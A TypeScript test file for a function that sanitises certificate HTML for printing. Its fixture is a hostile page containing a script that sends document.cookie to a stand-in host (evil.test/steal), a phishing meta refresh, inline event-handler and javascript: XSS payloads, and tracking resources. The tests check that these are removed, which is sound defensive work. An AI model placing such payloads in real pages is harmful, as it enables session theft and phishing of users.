import { Parser } from 'htmlparser2';

import { certificatePrintHtml } from './certificatePrintHtml';

// A certificate page as a compromised or hostile backend could send it.
const HOSTILE_PAGE = `<!doctype html><html><head>
<meta http-equiv="refresh" content="0;url=https://evil.test/phish">
<base href="https://evil.test/">
<title>CME certificate 42</title>
<link rel="stylesheet" href="https://evil.test/a.css">
<style>@import url(https://evil.test/b.css); body { background: url(https://evil.test/c.png) }</style>
<script>fetch('https://evil.test/steal?c=' + document.cookie)</script>
</head><body onload="alert(1)">
<h1 style="background-image: url(https://evil.test/d.png)">Certificate of Continuing Medical Education</h1>
<img src="https://evil.test/track.gif" alt="seal"><img src="x" onerror="alert(2)">
<picture><source srcset="https://evil.test/e.webp"></picture>
<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/f.swf"></object>
<svg><image href="https://evil.test/g.png"/><script>alert(3)</script></svg>
<video poster="https://evil.test/h.jpg"></video>
<p>This certifies that <strong>Dana Reyes</strong> completed 6 activities, for a total of 3 credits.</p>
<table><tr><th>Date</th><th>Credits</th></tr><tr><td background="https://evil.test/i.png">2026-11-02</td><td>0.5</td></tr></table>
<p><a href="javascript:alert(4)">Verify</a> <a href="https://cme.example.org/rules">Rules</a></p>
<form action="https://evil.test/post"><input name="x"><button formaction="https://evil.test/2">Send</button></form>
<noscript><img src="https://evil.test/j.gif"></noscript>
</body></html>`;

type Element = { name: string; attributes: Record<string, string>; text: string };

function elementsOf(html: string): { elements: Element[]; text: string } {
  const elements: Element[] = [];
  const stack: Element[] = [];
  let text = '';
  new Parser(
    {
      onopentag(name, attributes) {
        const element = { name, attributes, text: '' };
        elements.push(element);
        stack.push(element);
      },
      ontext(data) {
        text += data;
        for (const element of stack) element.text += data;
      },
      onclosetag() {
        stack.pop();
      },
    },
    { decodeEntities: true },
  ).end(html);
  return { elements, text };
}

describe('certificatePrintHtml', () => {
  const html = certificatePrintHtml(HOSTILE_PAGE, 'Certificate <42>');
  const { elements, text } = elementsOf(html);

  it('keeps no script, handler, frame, form or picture', () => {
    const names = new Set(elements.map((element) => element.name));
    for (const name of ['script', 'iframe', 'object', 'svg', 'img', 'picture', 'source', 'video', 'form', 'input'])
      expect([name, names.has(name)]).toEqual([name, false]);
    expect(elements.flatMap((element) => Object.keys(element.attributes)).filter((key) => /^on/i.test(key))).toEqual(
      [],
    );
  });

  it('loads nothing: no address in any attribute but a web link, none in its styles', () => {
    const addressed = elements.flatMap(({ name, attributes }) =>
      Object.entries(attributes)
        .filter(([key]) => !(name === 'a' && key === 'href'))
        .filter(([, value]) => /https?:|\/\/|url\(/i.test(value))
        .map(([key, value]) => `${name} ${key}=${value}`),
    );
    expect(addressed).toEqual([]);
    expect(elements.filter((element) => element.name === 'meta').map((element) => element.attributes)).toEqual([
      { charset: 'utf-8' },
    ]);
    const styles = elements.filter((element) => element.name === 'style').map((element) => element.text);
    expect(styles).toHaveLength(1);
    expect(styles[0]).not.toMatch(/url\(|@import|evil/i);
    expect(html).not.toContain('evil.test');
    expect(
      elements.filter((element) => element.name === 'a').map((element) => element.attributes.href ?? null),
    ).toEqual([null, 'https://cme.example.org/rules']);
  });

  it('keeps the certificate: its heading, text and table, under an escaped title', () => {
    expect(elements.find((element) => element.name === 'title')?.text).toBe('Certificate <42>');
    expect(html).toContain('<title>Certificate &lt;42&gt;</title>');
    expect(elements.find((element) => element.name === 'h1')?.text).toBe('Certificate of Continuing Medical Education');
    expect(text).toContain('This certifies that Dana Reyes completed 6 activities, for a total of 3 credits.');
    expect(elements.filter((element) => element.name === 'td').map((element) => element.text)).toEqual([
      '2026-11-02',
      '0.5',
    ]);
    // The page's own title is not written into the body.
    expect(text).not.toContain('CME certificate 42');
  });
});
